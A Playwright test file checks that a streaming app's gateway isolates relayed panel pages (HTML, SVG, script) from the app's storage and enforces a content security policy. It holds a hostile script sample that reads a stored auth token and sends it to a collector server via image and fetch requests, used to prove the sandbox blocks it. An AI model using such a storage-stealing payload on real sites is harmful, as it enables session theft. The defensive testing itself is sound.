import { expect, test } from '@playwright/test';
import type { FastifyInstance } from 'fastify';
import { buildGateway } from '../server/gateway/gateway.ts';
import { listen, startServer, type TestServer } from '../server/test_servers.ts';
import { OUT_DIR } from './global_setup.ts';

// A panel that answers with pages carrying script, opened straight at their gateway addresses
// in Chromium, next to the app's own pages on the same origin: the script must get nowhere near
// the app's storage. And the app itself must still work under its own content security policy.

const SECRET = 'stored-by-the-app';
let panel: TestServer;
let collector: TestServer;
let images: TestServer;
let gateway: FastifyInstance;
let base: string;
const collected: string[] = [];

/** What the hostile script tries: read the app's storage and send it out, then mark the page. */
const hostileScript = (): string => `
  var found = [];
  try { found.push(localStorage.getItem('zelvora:auth_user')); } catch (e) { found.push(e.name); }
  try { indexedDB.open('zelvora-protected-store').onsuccess = function () { found.push('idb'); }; }
  catch (e) { found.push(e.name); }
  document.title = 'ran:' + found.join(',');
  new Image().src = '${collector.url}/img?' + found.join(',');
  fetch('${collector.url}/fetch?' + found.join(',')).catch(function () {});
`;

const XHTML = (): string =>
  `<html xmlns="http://www.w3.org/1999/xhtml"><head><title>panel</title></head><body>` +
  `<p>panel page</p><script>//<![CDATA[\n${hostileScript()}\n//]]></script></body></html>`;
const SVG = (): string =>
  `<svg xmlns="http://www.w3.org/2000/svg"><script>//<![CDATA[\n${hostileScript()}\n//]]></script></svg>`;

const TYPED: Record<string, [string | undefined, () => string]> = {
  html: ['text/html; charset=utf-8', XHTML],
  xhtml: ['application/xhtml+xml', XHTML],
  svg: ['image/svg+xml', SVG],
  untyped: [undefined, XHTML],
  // A panel answer that is a script, for a page that an injection points at it.
  js: ['text/javascript; charset=utf-8', () => 'window.__relayedRan = true;'],
};

test.beforeAll(async () => {
  collector = await startServer((req, res) => {
    collected.push(req.url ?? '');
    res.end();
  });
  images = await startServer((_req, res) => {
    res.writeHead(200, { 'content-type': 'image/svg+xml' });
    res.end('<svg xmlns="http://www.w3.org/2000/svg" width="4" height="4"/>');
  });
  panel = await startServer((req, res) => {
    const url = new URL(req.url ?? '/', 'http://panel');
    const kind = url.searchParams.get('t') ?? url.pathname.split('/').pop() ?? '';
    const [type, body] = TYPED[kind] ?? TYPED.html!;
    res.writeHead(200, type ? { 'content-type': type } : {});
    res.end(body());
  });
  gateway = buildGateway({
    serviceHost: `127.0.0.1:${panel.port}`,
    reachabilityHost: 'localhost',
    staticDir: OUT_DIR,
    log: () => undefined,
  });
  base = await listen(gateway);
});

test.afterAll(async () => {
  await gateway.close();
  await Promise.all([panel.close(), collector.close(), images.close()]);
});

for (const [kind, path] of Object.keys(TYPED).flatMap((k): Array<[string, string]> => [
  [k, `/player_api.php?username=u&password=p&t=${k}`],
  [k, `/live/u/p/${k}`],
])) {
  test(`a panel answer (${kind}) opened at ${path.split('?')[0]} cannot read the app's storage`, async ({
    page,
  }) => {
    // The app's origin holds a session, as after a sign-in.
    await page.goto(`${base}/?device=tv`);
    await page.evaluate((secret) => localStorage.setItem('zelvora:auth_user', secret), SECRET);

    await page.goto(`${base}${path}`);
    await expect(page.locator('body, svg').first()).toBeAttached();
    // Give a script that did run time to report.
    await page.waitForTimeout(300);

    expect(await page.title()).not.toMatch(/^ran:/);
    expect(collected).toEqual([]);
    // The document is not of the app's origin: its storage is out of reach altogether.
    expect(
      await page.evaluate(() => {
        const probe = (read: () => unknown): string => {
          try {
            read();
            return 'readable';
          } catch (e) {
            return (e as Error).name;
          }
        };
        return {
          origin: window.origin,
          localStorage: probe(() => localStorage.getItem('zelvora:auth_user')),
          indexedDB: probe(() => indexedDB.open('zelvora-protected-store')),
        };
      }),
    ).toEqual({ origin: 'null', localStorage: 'SecurityError', indexedDB: 'SecurityError' });
  });
}

test('the app works under its content security policy, which keeps out inline script', async ({
  page,
}) => {
  const violations: string[] = [];
  page.on('console', (m) => {
    if (/Content Security Policy/i.test(m.text())) violations.push(m.text());
  });
  const answer = await page.goto(`${base}/?device=tv`);
  // Scripts only from the built assets, on the host the page was opened at.
  expect(answer?.headers()['content-security-policy']).toContain(
    `script-src ${new URL(base).host}/assets/;`,
  );
  await expect(page.locator('[data-route="TvLoginScreen"]')).toBeVisible({ timeout: 10_000 });
  expect(violations).toEqual([]);

  const checks = await page.evaluate(async (logo) => {
    const inline = document.createElement('script');
    inline.textContent = 'window.__inlineRan = true;';
    document.head.append(inline);
    // Nor script from a blob: address, which injected code could make of any text.
    const blobScript = document.createElement('script');
    blobScript.src = URL.createObjectURL(new Blob(['window.__blobRan = true;']));
    const blobDone = new Promise<void>((resolve) => {
      blobScript.onload = () => resolve();
      blobScript.onerror = () => resolve();
    });
    document.head.append(blobScript);
    await blobDone;
    // Nor a relayed answer on the app's own origin, even one the panel typed as script.
    const relayed = await Promise.all(
      ['/player_api.php?t=js', '/live/u/p/js'].map(
        (src) =>
          new Promise<string>((resolve) => {
            const script = document.createElement('script');
            script.src = src;
            script.onload = () => resolve('loaded');
            script.onerror = () => resolve('refused');
            document.head.append(script);
          }),
      ),
    );
    // What hls.js needs: a worker from blob:, Media Source through a blob: address.
    const worker = await new Promise<string>((resolve) => {
      try {
        const w = new Worker(URL.createObjectURL(new Blob(['postMessage("hello")'])));
        w.onmessage = (e) => resolve(String(e.data));
        w.onerror = () => resolve('refused');
      } catch {
        resolve('refused');
      }
    });
    const media = await new Promise<string>((resolve) => {
      const source = new MediaSource();
      const video = document.createElement('video');
      source.addEventListener('sourceopen', () => resolve('open'));
      video.addEventListener('error', () => resolve('refused'));
      video.src = URL.createObjectURL(source);
      setTimeout(() => resolve('timeout'), 3000);
    });
    // A channel logo from another host.
    const image = await new Promise<string>((resolve) => {
      const img = new Image();
      img.onload = () => resolve('loaded');
      img.onerror = () => resolve('refused');
      img.src = logo;
    });
    return {
      inline: (window as { __inlineRan?: boolean }).__inlineRan === true,
      blob: (window as { __blobRan?: boolean }).__blobRan === true,
      relayed: relayed.concat(String((window as { __relayedRan?: boolean }).__relayedRan === true)),
      worker,
      media,
      image,
    };
  }, `${images.url}/logo.svg`);
  expect(checks).toEqual({
    inline: false,
    blob: false,
    relayed: ['refused', 'refused', 'false'],
    worker: 'hello',
    media: 'open',
    image: 'loaded',
  });
});
